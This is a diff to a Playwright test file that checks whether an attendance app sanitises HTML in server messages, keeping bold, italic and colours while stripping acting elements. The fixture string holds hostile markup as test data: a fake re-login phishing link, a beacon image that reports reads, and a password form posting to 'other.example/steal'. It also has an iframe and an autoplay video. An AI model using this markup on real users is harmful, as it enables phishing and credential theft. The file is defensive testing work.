@@ -426,7 +426,6 @@ for (const hostile of CASES) {
   }) => {
     test.skip(!hostile.skins.includes(skin), `not shown by the ${skin} skin`);
     const code = await watchForCode(context, page);
-    expectPictureLoads(consoleWatch);
     await hostile.show({ page, context, skin, demo, watch: consoleWatch });
     for (const slot of hostile.slots.filter((s) => slotFor(s, skin))) await expectSlot(page, skin, slot);
     expect(await code.ran()).toEqual([]);
@@ -434,7 +433,108 @@ for (const hostile of CASES) {
   });
 }
 
-/** The harmless picture that sanitising keeps (`<img src=x>`) asks for "/x", which does not exist. */
-function expectPictureLoads(watch: ConsoleWatch) {
-  watch.expectFailedLoads('/x');
+/**
+ * A server text with every kind of formatting the app keeps, and every kind of element that would
+ * act on the user's behalf: a link that looks like the app asking for a new login, a picture that
+ * reports who read the message, a form that asks for a password, a frame and a video.
+ */
+const FORMATTED =
+  '<b>Late</b> <i>by</i> <u>ten</u><br><span style="color: rgb(255, 0, 0)">red</span> ' +
+  '<font color="#0000ff">blue</font> <a href="https://other.example/relogin">Session expired: log in again</a>' +
+  '<img src="/beacon?leak=1"><form action="https://other.example/steal"><input name="password">' +
+  '<button>Send</button></form><iframe src="https://other.example/frame"></iframe>' +
+  '<video src="/beacon?video=1" autoplay></video>.';
+/** What a markup slot shows of it: the formatted words, the link's and the form's words as text. */
+const FORMATTED_TEXT = 'Late by tenred blue Session expired: log in againSend.';
+/** What must not be in a markup slot: anything that leads, loads, asks or plays. */
+const ACTING = 'a, img, form, input, button, iframe, video, audio, object, embed, [href], [src], [action]';
+
+interface FormatCase {
+  readonly texts: string;
+  /** Plants the answer and brings it on screen. */
+  show(scope: Scope): Promise<void>;
+  readonly at: (page: Page, skin: Skin) => Locator;
+  /** The slot's whole text. */
+  readonly text: string;
+}
+
+const FORMAT_CASES: readonly FormatCase[] = [
+  {
+    texts: 'authorisation check: Message',
+    show: async (scope) => {
+      await plant(scope.demo, '/hrql/CheckAuthorize', { Result: 'False', Message: FORMATTED });
+      await clockOnce(scope);
+    },
+    at: bySkin('#clockSystemMessage', '.velm-attendance-message-text'),
+    text: `Permission Error:${FORMATTED_TEXT}`,
+  },
+  {
+    texts: 'refused stamp: Message',
+    show: async (scope) => {
+      await plant(scope.demo, '/hrql/SetTimeStampValidate', {
+        Result: 'False',
+        Message: FORMATTED,
+        GisAreaName: '',
+        date_server: '',
+      });
+      await clockOnce(scope);
+    },
+    at: bySkin('#clockGisAreaName', '.velm-attendance-message-area'),
+    text: FORMATTED_TEXT,
+  },
+  {
+    texts: 'refused device: Message in the "Permission Error" alert',
+    show: async ({ page, skin, demo }) => {
+      await plant(demo, '/hrql/CheckUserDevicePermission', { Result: 'F', Message: FORMATTED });
+      await openLogin(page);
+      await logIn(page, skin, skin === 'velm' ? ACCOUNTS.ben : ACCOUNTS.staff);
+    },
+    at: alertMessageText,
+    text: FORMATTED_TEXT,
+  },
+  {
+    texts: 'device to confirm: Message in the confirmation',
+    show: async ({ page, skin, demo }) => {
+      await plant(demo, '/hrql/CheckUserDevicePermission', { Result: 'C', Message: FORMATTED });
+      await openLogin(page);
+      await logIn(page, skin, skin === 'velm' ? ACCOUNTS.ben : ACCOUNTS.staff);
+    },
+    at: (page) => page.locator('ion-alert .alert-message'),
+    text: FORMATTED_TEXT,
+  },
+  {
+    texts: 'refused login: ErrorMessage in the "Authentication" alert',
+    show: async ({ page, skin, demo }) => {
+      await plant(demo, '/workflow/authenticate', { ErrorMessage: FORMATTED, EmployeeData: null });
+      await openLogin(page);
+      await logIn(page, skin, ACCOUNTS.ben);
+    },
+    at: alertMessageText,
+    text: FORMATTED_TEXT,
+  },
+];
+
+/** The colour a word of the slot is drawn in. */
+const colourOf = (slot: Locator, word: string) =>
+  slot.locator('font', { hasText: word }).evaluate((font) => getComputedStyle(font).color);
+
+for (const format of FORMAT_CASES) {
+  test(`${format.texts}: formatting and colours kept, links and forms as text, nothing loaded`, async ({
+    page,
+    context,
+    skin,
+    demo,
+    consoleWatch,
+  }) => {
+    const requested: string[] = [];
+    page.on('request', (request) => requested.push(request.url()));
+    await format.show({ page, context, skin, demo, watch: consoleWatch });
+    const slot = format.at(page, skin);
+    await expect(slot).toHaveText(format.text);
+    for (const tag of ['b', 'i', 'u', 'br']) await expect(slot.locator(tag), `${tag} kept`).toHaveCount(1);
+    expect(await colourOf(slot, 'red')).toBe('rgb(255, 0, 0)');
+    expect(await colourOf(slot, 'blue')).toBe('rgb(0, 0, 255)');
+    await expect(slot.locator(ACTING), 'elements that act').toHaveCount(0);
+    expect(requested.filter((url) => /beacon|other\.example/.test(url))).toEqual([]);
+  });
 }
